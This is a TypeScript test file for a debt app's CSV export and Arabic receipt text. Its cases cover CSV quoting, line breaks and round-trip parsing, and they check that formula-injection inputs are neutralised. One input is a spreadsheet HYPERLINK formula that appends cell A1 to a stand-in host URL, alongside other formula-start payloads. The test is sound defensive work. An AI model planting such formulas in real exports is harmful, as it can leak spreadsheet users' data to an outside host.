/*
 * Checks the two texts made from debts against exact expected output. The CSV is tested with fixed
 * rows, with a table of texts that could start a formula, and with random cells that a CSV parser
 * must read back unchanged but for the added apostrophe. The receipt is tested on variations of
 * one base debt: with a due date, without a usable sender, and without live payments. One fixed
 * clock decides which debts are late.
 */
import fc from 'fast-check';
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { debtReceiptText, debtsToCsv } from './export';
import { DebtDirection, PartyKind } from './models';
import { debt, payment } from '../testing/builders';

const NOW = new Date(2025, 2, 10, 12, 0);
/**
 * Spelled out rather than taken from the app's texts, so a renamed or reordered column fails here.
 */
const HEADER = 'الاسم,الهاتف,الاتجاه,الأصل,المدفوع,المتبقّي,الحالة,تاريخ الإنشاء,الاستحقاق,التصنيف,ملاحظة';

describe('debtsToCsv', () => {
  it('writes the header alone, without a line break, for no debts', () => {
    expect(debtsToCsv([], NOW)).toBe(HEADER);
  });

  it('writes one row per debt in the order given, CR LF between rows', () => {
    const full = debt({
      partyName: 'بن علي، أحمد, "الحاج"',
      partyPhone: '0555 12 34 56',
      amountCents: 150050,
      createdAt: new Date(2025, 0, 5, 23, 30),
      dueDate: new Date(2025, 2, 9, 18, 0),
      category: PartyKind.supplier,
      note: 'سطر أول\nسطر "ثانٍ"',
      payments: [payment(50000, NOW), payment(10000, NOW, { deleted: true })],
    });
    // Paid more than it owes: 9000 cents against 5. The row expects 0.05 paid and 0 remaining, so
    // the surplus shows in neither column.
    const bare = debt({
      partyName: '  مريم  ',
      direction: DebtDirection.iOwe,
      amountCents: 5,
      createdAt: new Date(2025, 1, 1, 8, 0),
      category: PartyKind.other,
      payments: [payment(9000, NOW)],
    });
    // Whole amounts lose their decimals (500) while others keep two (1000.50). The first name is
    // quoted for its ASCII comma and quotes; the blanks around the second are kept and need no
    // quoting.
    expect(debtsToCsv([full, bare], NOW)).toBe(
      HEADER +
        '\r\n"بن علي، أحمد, ""الحاج""",0555 12 34 56,ما لي,1500.50,500,1000.50,متأخّر,2025-01-05,2025-03-09,supplier,"سطر أول\nسطر ""ثانٍ"""' +
        '\r\n  مريم  ,,ما عليّ,0.05,0.05,0,مسدّد,2025-02-01,,other,',
    );
  });

  it('encloses a cell holding a lone carriage return, which lenient readers would take as it stands', () => {
    // Splitting on CR LF leaves the lone carriage returns inside the row.
    const row = debtsToCsv([debt({ partyName: 'a\rb', note: 'c\r' })], NOW).split('\r\n')[1];
    expect(row).toMatch(/^"a\rb",.*,"c\r"$/);
  });

  // Text a spreadsheet would run as a formula is written as text; the amounts stay numbers.
  it.each([
    ['=HYPERLINK("http://x.example/?"&A1,"اضغط")', `"'=HYPERLINK(""http://x.example/?""&A1,""اضغط"")"`],
    ['+213555123456', "'+213555123456"],
    ['-2+3', "'-2+3"],
    ['@SUM(1)', "'@SUM(1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    [' =1', ' =1'],
    ['a=1', 'a=1'],
    ["'=1", "'=1"],
    ['٠٥٥٥', '٠٥٥٥'],
  ])('writes the text %j as %j in the name, phone and note', (text, cell) => {
    // The apostrophe goes in before the quoting, so it stands inside the quotes. Only the first
    // character counts: a leading blank or an apostrophe already there leaves the text as it is.
    // 150050 - 50 cents gives the bare 1500.
    const row = debtsToCsv(
      [
        debt({
          partyName: text,
          partyPhone: text,
          note: text,
          amountCents: 150050,
          payments: [payment(50, NOW)],
        }),
      ],
      NOW,
    ).split('\r\n')[1];
    expect(row).toBe(`${cell},${cell},ما لي,1500.50,0.50,1500,مسدّد جزئيًا,2025-01-01,,customer,${cell}`);
  });

  // Weighted towards separators, quotes, line breaks and formula starts, which plain random
  // strings would seldom hold. CR LF counts as one unit of the 20.
  const cellText = fc.string({
    unit: fc.oneof(
      fc.constantFrom(',', '"', '\r', '\n', ' ', 'ا', 'ّ', '٫', '،', '\r\n', '=', '+', '-', '@', '\t', "'"),
      fc.string({ maxLength: 1 }),
    ),
    maxLength: 20,
  });

  it('parses back, with a real CSV reader, to exactly the cells written, formulas made text', () => {
    // The test's own copy of the formula rule, so a change to the exporter's set of characters
    // must be made here too.
    const asText = (s: string) => (/^[=+\-@\t\r]/.test(s) ? "'" + s : s);
    fc.assert(
      fc.property(
        fc.array(
          fc.record({ name: cellText, phone: fc.option(cellText, { nil: undefined }), note: cellText }),
          {
            maxLength: 5,
          },
        ),
        (rows) => {
          const debts = rows.map((r) => debt({ partyName: r.name, partyPhone: r.phone, note: r.note }));
          // Delimiter and line break are given because Papa Parse would otherwise guess them from
          // the random text.
          const parsed = Papa.parse<string[]>(debtsToCsv(debts, NOW), { delimiter: ',', newline: '\r\n' });
          expect(parsed.errors).toEqual([]);
          expect(parsed.data).toHaveLength(rows.length + 1);
          expect(parsed.data[0]).toEqual(HEADER.split(','));
          rows.forEach((r, i) => {
            const cells = parsed.data[i + 1] ?? [];
            expect(cells).toHaveLength(11);
            // A missing phone and an empty one both read back as an empty cell.
            expect([cells[0], cells[1], cells[10]]).toEqual([
              asText(r.name),
              asText(r.phone ?? ''),
              asText(r.note),
            ]);
          });
        },
      ),
      { numRuns: 500 },
    );
  });
});

describe('debtReceiptText', () => {
  // Live payments add up to 50000 + 25050 = 75050 cents, which leaves 74950 of 150000. The note
  // and phone are set so that a receipt showing them would fail the exact comparison.
  const base = debt({
    partyName: 'سمير',
    amountCents: 150000,
    note: 'لا تظهر',
    partyPhone: '0555',
    payments: [
      payment(50000, new Date(2025, 1, 3, 22, 0)),
      payment(7000, new Date(2025, 1, 4), { deleted: true }),
      payment(25050, new Date(2025, 2, 1)),
    ],
  });

  it('lists every line in order, with the live payments and the sender', () => {
    expect(debtReceiptText({ ...base, dueDate: new Date(2025, 2, 9, 18, 0) }, NOW, 'كريم')).toBe(
      [
        '— وصل تارلو —',
        'الطرف: سمير',
        'النوع: لي عنده (ما لي)',
        'الأصل: 1,500 دج',
        'المدفوع: 750.50 دج',
        'المتبقّي: 749.50 دج',
        'الحالة: متأخّر',
        'الاستحقاق: 2025-03-09',
        'الدفعات:',
        '  • 500 دج — 2025-02-03',
        '  • 250.50 دج — 2025-03-01',
        '— كريم',
      ].join('\n'),
    );
  });

  it.each(['', '   ', undefined])('ends without a line break when the sender is %j', (sender) => {
    const owed = { ...base, direction: DebtDirection.iOwe };
    // Without the m flag, $ matches only at the very end, so a trailing line break or an empty
    // sender line would fail.
    expect(debtReceiptText(owed, NOW, sender)).toMatch(
      /النوع: عليّ \(ما عليّ\)\n[^]*\n {2}• 250\.50 دج — 2025-03-01$/,
    );
  });

  it('has no payments heading when no payment is live', () => {
    // The base debt has no due date, so that line is absent too and the status is open, not late.
    const text = debtReceiptText({ ...base, payments: [payment(7000, NOW, { deleted: true })] }, NOW, '');
    expect(text).toBe(
      [
        '— وصل تارلو —',
        'الطرف: سمير',
        'النوع: لي عنده (ما لي)',
        'الأصل: 1,500 دج',
        'المدفوع: 0 دج',
        'المتبقّي: 1,500 دج',
        'الحالة: مفتوح',
      ].join('\n'),
    );
  });
});
